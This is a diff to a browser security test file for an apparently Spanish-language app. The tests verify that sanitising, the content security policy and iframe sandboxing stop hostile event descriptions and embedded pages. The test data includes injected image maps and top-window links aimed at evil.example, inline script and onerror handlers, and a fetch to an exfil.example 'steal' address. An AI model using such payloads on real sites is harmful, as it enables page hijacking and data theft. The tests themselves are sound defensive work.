@@ -76,6 +76,114 @@ describe("hostile content", () => {
   });
 });
 
+/** The events list with one event whose description is `description`. */
+async function openEventWith(page: Page, description: string) {
+  await control.replaceSection("events", [
+    {
+      id: 1,
+      title: "Evento con texto hostil",
+      image: "",
+      description,
+      event_date: "2027-03-01",
+      description_with_links: description,
+    },
+  ]);
+  await page.getByRole("tab", { name: "Perfil" }).click();
+  await page
+    .locator("[data-tab-page]:not([inert])")
+    .getByRole("button", { name: "Calendario de eventos" })
+    .click();
+  await page.locator("[data-screen-top] [data-html-view]").first().waitFor(LONG);
+  // The card opens the event's page, whose text hands its links to the launcher.
+  await page.locator("[data-screen-top] button[aria-labelledby]").first().click();
+  const text = shown(page, "Evento con texto hostil").locator("[data-html-view]");
+  await text.waitFor(LONG);
+  return text;
+}
+
+describe("the app's own page", () => {
+  it("rich text: no image map, and no link in content moves the app's window", async () => {
+    const { page, context } = await app.openSignedIn();
+    const appAddress = page.url();
+    // What would replace the app: a navigation of its own window.
+    const replaced: string[] = [];
+    await context.route("https://evil.example/**", (route) => {
+      const request = route.request();
+      // A new window's first request has no frame yet: it is not the app's.
+      const frame = (() => {
+        try {
+          return request.frame();
+        } catch {
+          return null;
+        }
+      })();
+      if (request.isNavigationRequest() && frame === page.mainFrame()) replaced.push(request.url());
+      return route.fulfill({ status: 200, contentType: "text/html", body: "fuera" });
+    });
+    const text = await openEventWith(
+      page,
+      '<p>Mapa</p><img width="100" height="40" src="https://evil.example/p.png" usemap="#user-content-m">' +
+        '<map name="user-content-m"><area shape="default" href="https://evil.example/area"></map>',
+    );
+    expect(await text.locator("map, area, [usemap]").count()).toBe(0);
+    // Whatever reached the page's content: a planted area, a link aimed at the top window.
+    await text.evaluate((el) => {
+      el.insertAdjacentHTML(
+        "beforeend",
+        '<img id="m" width="100" height="40" usemap="#p"><map name="p"><area shape="default" href="https://evil.example/planted"></map>' +
+          '<a id="t" target="_top" href="https://evil.example/top">top</a>',
+      );
+    });
+    let opened = 0;
+    context.on("page", () => opened++);
+    await text.locator("#m").click();
+    await text.locator("#t").click();
+    await text.locator("#t").press("Enter");
+    // The link went to the launcher (a window of its own); the app stayed.
+    await expect.poll(() => opened, LONG).toBe(2);
+    expect(page.url()).toBe(appAddress);
+    expect(replaced).toEqual([]);
+    await page.getByRole("button", { name: "Atrás" }).click();
+    await page.locator("[data-screen-top] button[aria-labelledby]").first().click();
+    await shown(page, "Evento con texto hostil").waitFor(LONG);
+  });
+
+  it("the policy runs only the build's scripts and sends data only to the backend", async () => {
+    const { page } = await app.open();
+    const policy = await page
+      .locator('meta[http-equiv="Content-Security-Policy"]')
+      .getAttribute("content");
+    expect(policy).not.toContain("unsafe-inline'; script");
+    expect(/script-src ([^;]*)/.exec(policy ?? "")?.[1]).not.toContain("unsafe-inline");
+    const outcome = await page.evaluate(async () => {
+      const violated: string[] = [];
+      document.addEventListener("securitypolicyviolation", (e) =>
+        violated.push(e.effectiveDirective),
+      );
+      const w = window as unknown as Record<string, unknown>;
+      const script = document.createElement("script");
+      script.textContent = "window.inlineRan = true";
+      document.body.append(script);
+      const img = document.createElement("img");
+      img.setAttribute("onerror", "window.handlerRan = true");
+      img.src = "data:,x";
+      document.body.append(img);
+      const sent = await fetch("https://exfil.example/steal").then(
+        () => "sent",
+        () => "refused",
+      );
+      await new Promise((r) => setTimeout(r, 50));
+      return { inline: w.inlineRan, handler: w.handlerRan, sent, violated };
+    });
+    expect(outcome.inline).toBeUndefined();
+    expect(outcome.handler).toBeUndefined();
+    expect(outcome.sent).toBe("refused");
+    expect(outcome.violated).toEqual(
+      expect.arrayContaining(["script-src-elem", "script-src-attr", "connect-src"]),
+    );
+  });
+});
+
 /** The shown screen (the ones below it stay mounted, hidden). */
 const shown = (page: Page, name: string) => page.getByRole("main", { name, exact: true });
 
@@ -111,7 +219,33 @@ async function card(fields: {
 const WATCH = "https://www.youtube.com/watch?v=escape";
 
 describe("hostile embedded pages", () => {
-  it("a player that opens the app's own address gets no second app", async () => {
+  it("an embedded page runs in its own document, named and in the member's language", async () => {
+    const { page } = await app.openSignedIn();
+    await card({
+      id: 804,
+      title: "Página con guion",
+      video: null,
+      description:
+        '<button id="go">ir</button><script>document.getElementById("go").textContent = "corrió"; document.title = "";</script>',
+    });
+    const list = await openOpenBox(page);
+    await list.locator("[data-card-id='804']").click();
+    const frame = shown(page, "Página con guion").locator("iframe").first();
+    await frame.waitFor(LONG);
+    const doc = (await (await frame.elementHandle()).contentFrame())!;
+    await doc.getByText("corrió").waitFor(LONG);
+    expect(doc.url()).toBe(new URL("embedded.html", page.url()).href);
+    // The page emptied its own title: the screen's names it.
+    await expect.poll(() => doc.title(), LONG).toBe("Página con guion");
+    expect(await doc.evaluate(() => [origin, document.documentElement.lang])).toEqual([
+      "null",
+      "es",
+    ]);
+    await page.getByRole("button", { name: "Atrás" }).click();
+    await list.locator("[data-card-id='804']").waitFor(LONG);
+  });
+
+  it("a player that opens the app's own address opens nothing", async () => {
     const { page, context } = await app.openSignedIn();
     const appAddress = page.url();
     const player = `${apiUrl()}/embed/hostile`;
@@ -119,19 +253,21 @@ describe("hostile embedded pages", () => {
       route.fulfill({
         status: 200,
         contentType: "text/html",
-        body: `<button id="go" onclick="window.open('${appAddress}', '_blank', 'noopener')">abrir</button>`,
+        body: `<button id="go" onclick="document.title = String(window.open('${appAddress}', '_blank'))">abrir</button>`,
       }),
     );
+    let popups = 0;
+    context.on("page", () => popups++);
     await card({ id: 801, title: "Reproductor hostil", video: player, description: "<p>x</p>" });
     const list = await openOpenBox(page);
     await list.locator("[data-card-id='801']").click();
     await expect.poll(() => page.frames().some((f) => f.url() === player), LONG).toBe(true);
     const frame = page.frames().find((f) => f.url() === player)!;
 
-    // The popup inherits the player's sandbox, where the app's host does not let the app load.
-    const [popup] = await Promise.all([context.waitForEvent("page"), frame.locator("#go").click()]);
-    await popup.waitForLoadState();
-    expect(await popup.locator("#root").count()).toBe(0);
+    // The embedded page's sandbox grants no popups, to its players neither.
+    await frame.locator("#go").click();
+    await expect.poll(() => frame.title(), LONG).toBe("null");
+    expect(popups).toBe(0);
 
     expect(page.url()).toBe(appAddress);
     await page.getByRole("button", { name: "Atrás" }).click();
@@ -167,11 +303,11 @@ describe("hostile embedded pages", () => {
 
   // Each route runs in a fresh page from a tap on its button. A refused link reports
   // through its page; an address the page assigns cannot be refused from inside the
-  // page, and the frame's sandbox keeps that navigation in the frame.
+  // page: the app page's policy lets its frames load only the embedded document.
   const click = (target: string) =>
     `var e = new MouseEvent("click", { bubbles: true, cancelable: true, composed: true });` +
     `${target}.dispatchEvent(e); document.title = e.defaultPrevented ? "refused" : "passed";`;
-  const routes: [string, string, string, "refused" | "in the frame"][] = [
+  const routes: [string, string, string, "refused" | "blocked" | "nothing"][] = [
     ["a link", `<a id="l" href="${WATCH}">ver</a>`, click("l"), "refused"],
     ["a link's inner text", `<a href="${WATCH}"><b id="b">ver</b></a>`, click("b"), "refused"],
     [
@@ -210,19 +346,37 @@ describe("hostile embedded pages", () => {
       `document.title = window.open("${WATCH}") === null ? "refused" : "passed";`,
       "refused",
     ],
-    ["location.href", "", `location.href = "${WATCH}";`, "in the frame"],
-    ["location.replace", "", `location.replace("${WATCH}");`, "in the frame"],
+    ["location.href", "", `location.href = "${WATCH}";`, "blocked"],
+    ["location.replace", "", `location.replace("${WATCH}");`, "blocked"],
     [
       "a meta refresh",
       "",
       `var m = document.createElement("meta"); m.httpEquiv = "refresh"; m.content = "0;url=${WATCH}"; document.head.append(m);`,
-      "in the frame",
+      "blocked",
     ],
     [
       "a link in a closed shadow root",
       '<div id="h"></div>',
       `var r = h.attachShadow({ mode: "closed" }); r.innerHTML = '<a href="${WATCH}">ver</a>'; ${click("r.firstChild")}`,
-      "in the frame",
+      "blocked",
+    ],
+    [
+      "window.open of the mobile site",
+      "",
+      `document.title = window.open("https://m.youtube.com/watch?v=1") === null ? "refused" : "passed";`,
+      "refused",
+    ],
+    [
+      "a link to the short host",
+      '<a id="l" href="https://youtu.be/1">ver</a>',
+      "l.click();",
+      "blocked",
+    ],
+    [
+      "a link to the mobile site in a new window",
+      '<a id="l" target="_blank" href="https://m.youtube.com/watch?v=1">ver</a>',
+      "l.click();",
+      "nothing",
     ],
   ];
 
@@ -230,7 +384,7 @@ describe("hostile embedded pages", () => {
     const { page, context } = await app.openSignedIn();
     const appAddress = page.url();
     const reached: { url: string; top: boolean }[] = [];
-    await context.route("https://www.youtube.com/**", (route) => {
+    await context.route(/^https:\/\/(www\.youtube\.com|m\.youtube\.com|youtu\.be)\//, (route) => {
       reached.push({
         url: route.request().url(),
         top: route.request().frame() === page.mainFrame(),
@@ -247,8 +401,16 @@ describe("hostile embedded pages", () => {
     context.on("page", () => popups++);
     await card({ id: 803, title: "Página hostil", video: null, description: "<p>x</p>" });
     const list = await openOpenBox(page);
+    // What the app page's policy keeps out of its frames.
+    await page.evaluate(() => {
+      const blocked: string[] = [];
+      Object.assign(window, { blocked });
+      document.addEventListener("securitypolicyviolation", (e) => blocked.push(e.blockedURI));
+    });
+    const blockedCount = () =>
+      page.evaluate(() => (window as unknown as { blocked: string[] }).blocked.length);
     const outcomes: Record<string, string> = {};
-    for (const [name, body, script] of routes) {
+    for (const [name, body, script, end] of routes) {
       await card({
         id: 803,
         title: "Página hostil",
@@ -257,15 +419,23 @@ describe("hostile embedded pages", () => {
       });
       const doc = await openCard(page, list, 803, "Página hostil");
       reached.length = 0;
+      const blockedBefore = await blockedCount();
       await doc.locator("#go").click();
-      await expect
-        .poll(
-          async () =>
-            reached.length > 0 || /^(refused|passed)$/.test(await doc.title().catch(() => "")),
-          LONG,
-        )
-        .toBe(true);
-      outcomes[name] = reached.length > 0 ? "in the frame" : await doc.title();
+      const outcome = async () => {
+        if (reached.length > 0) return "in the frame";
+        if ((await blockedCount()) > blockedBefore) return "blocked";
+        return doc.title().catch(() => "");
+      };
+      if (end === "nothing") {
+        // A click that would open a window: the sandbox opens none; wait for the browser to have tried.
+        await doc.evaluate(() => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 0))));
+        outcomes[name] = popups === 0 && reached.length === 0 ? "nothing" : await outcome();
+      } else {
+        await expect
+          .poll(async () => /^(refused|passed|blocked|in the frame)$/.test(await outcome()), LONG)
+          .toBe(true);
+        outcomes[name] = await outcome();
+      }
       expect(reached.every((r) => !r.top)).toBe(true);
       expect(page.url()).toBe(appAddress);
       await page.getByRole("button", { name: "Atrás" }).click();
